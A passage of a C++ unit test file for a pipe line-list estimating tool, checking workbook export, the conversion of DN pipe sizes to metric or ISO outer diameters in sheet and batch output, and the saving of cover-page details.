  EXPECT_THROW(linelist::WriteWorkbook(doc, (dir_ / "missing/list.xlsx").string()),
               std::runtime_error);
  EXPECT_FALSE(fs::exists(dir_ / "missing"));

  const fs::path book = dir_ / "list.xlsx";
  linelist::WriteWorkbook(doc, book.string());
  ASSERT_TRUE(support::ReadFile(book).starts_with("PK\x03\x04"));
  if (!support::HostToolsRun()) GTEST_SKIP() << "the workbook's parts are read with unzip";
  const support::ProcessResult unzip = support::ZipMember(book, "xl/worksheets/sheet1.xml");
  ASSERT_EQ(unzip.exitCode, 0) << unzip.err;
  EXPECT_NE(unzip.out.find("<v>3.14</v>"), std::string::npos) << unzip.out;
  EXPECT_NE(unzip.out.find("<v>6.7</v>"), std::string::npos);
  EXPECT_NE(unzip.out.find("P-101"), std::string::npos);
  EXPECT_NE(unzip.out.find("一号装置"), std::string::npos);
}

}  // namespace

namespace {

// The pairs are applied in turn, so a later one also sees what an earlier one put in. Moving on by
// the length of the new text keeps the search out of it, which would otherwise never end if `to`
// contained `from`. `from` must not be empty, as that matches at every position.
std::string Replaced(std::string text,
                     const std::vector<std::pair<std::string, std::string>>& all) {
  for (const auto& [from, to] : all) {
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at)) {
      text.replace(at, from.size(), to);
      at += to.size();
    }
  }
  return text;
}

// A list in an estimator's words with DN sizes computes in the sheet and in
// tarvalin-batch, byte for byte alike, as the outer diameters of the list's
// series typed in mm would.
TEST_F(DocumentTest, DnSizesAreTheSeriesOuterDiametersInTheSheetAndTheBatchAlike) {
  const std::string header = "类型,名称,外径,长度(m),保温厚度\r\n";
  // The lists differ in nothing but the three diameters, so any other difference in the outputs
  // comes from how a size is read.
  const auto lines = [&](const char* a, const char* b, const char* c) {
    return header + "管道,P-1," + a + ",10,50\r\n管道,P-2," + b + ",10,50\r\n管道,P-3," + c +
           ",5,40\r\n";
  };
  const std::string dn = Write("dn.csv", lines("DN50", "dn200", "DN 300"));
  // The commas tie a match to a whole cell. The @ forms stand in between, so one table of typed
  // spellings serves both series.
  const std::vector<std::pair<std::string, std::string>> typed = {
      {",DN50,", ",@50,"}, {",dn200,", ",@200,"}, {",DN 300,", ",@300,"}};
  const std::string metric = Batch(Write("metric.csv", lines("57", "219", "325")));
  const std::string iso =
      Batch(Write("iso.csv", lines("60.3", "219.1", "323.9")), {"--pipe-series", "iso"});
  EXPECT_NE(metric, iso);

  // Puts the outer diameters in mm where the sizes were typed; the result must then equal the
  // output for the list typed in mm.
  const auto asMm = [&](const std::string& text, std::vector<std::string> outer) {
    return Replaced(Replaced(text, typed), {{",@50,", "," + outer[0] + ","},
                                            {",@200,", "," + outer[1] + ","},
                                            {",@300,", "," + outer[2] + ","}});
  };
  const std::string byBatch = Batch(dn);
  // Without an option the sizes follow the series 57, 219 and 325 mm.
  EXPECT_EQ(asMm(byBatch, {"57", "219", "325"}), metric);
  const std::string isoByBatch = Batch(dn, {"--pipe-series", "iso"});
  EXPECT_EQ(asMm(isoByBatch, {"60.3", "219.1", "323.9"}), iso);

  // The sheet's document: the file keeps DN50 as typed.
  Document doc = Document::Read(dn, '.');
  EXPECT_EQ(doc.CsvText(), byBatch);
  // The two empty texts keep edition and head factor at the program's own, so the series alone
  // changes.
  doc.SetDefaults("", "", "iso");
  EXPECT_EQ(doc.CsvText(), isoByBatch);
  // The series is saved in the file and comes back on reading. As this text equals the batch
  // output made with the option, that output carries it as well.
  EXPECT_EQ(Document::Read(Write("saved.csv", doc.CsvText()), '.').Defaults().series,
            linelist::PipeSeries::Iso);
  EXPECT_THROW(doc.SetDefaults("", "", "imperial"), std::runtime_error);
}

}  // namespace

// The cover's words are the list's own: saved with it, read back, and
// written only once they have a value, so that a list without them is
// written as before.
TEST_F(DocumentTest, TheCoversWordsAreSavedAndReadBack) {
  Document doc('.');
  std::vector<std::string> line(doc.ColumnCount());
  line[doc.IndexOf(Column::Kind)] = "pipe";
  line[doc.IndexOf(Column::Diameter)] = "100";
  line[doc.IndexOf(Column::Length)] = "10";
  line[doc.IndexOf(Column::Thickness)] = "50";
  doc.InsertRows(0, {line});
  const std::string without = doc.CsvText();
  EXPECT_EQ(without.find("prepared_by"), std::string::npos) << without;

  doc.SetCover(
      {"华东设计院", "张三", "李四", "2026-12-20", "依据 2000 年版定额\n图纸 PL-01, PL-02"});
  const Document back = Document::Read(Write("cover.csv", doc.CsvText()), '.');
  EXPECT_EQ(back.PropertyText(linelist::Property::Organisation), "华东设计院");
  EXPECT_EQ(back.PropertyText(linelist::Property::PreparedBy), "张三");
  EXPECT_EQ(back.PropertyText(linelist::Property::CheckedBy), "李四");
  EXPECT_EQ(back.PropertyText(linelist::Property::SheetDate), "2026-12-20");
  EXPECT_EQ(back.PropertyText(linelist::Property::SheetNotes),
            "依据 2000 年版定额\n图纸 PL-01, PL-02");
  ASSERT_EQ(back.RowCount(), 1u);
  EXPECT_EQ(back.CsvText(), doc.CsvText());
}
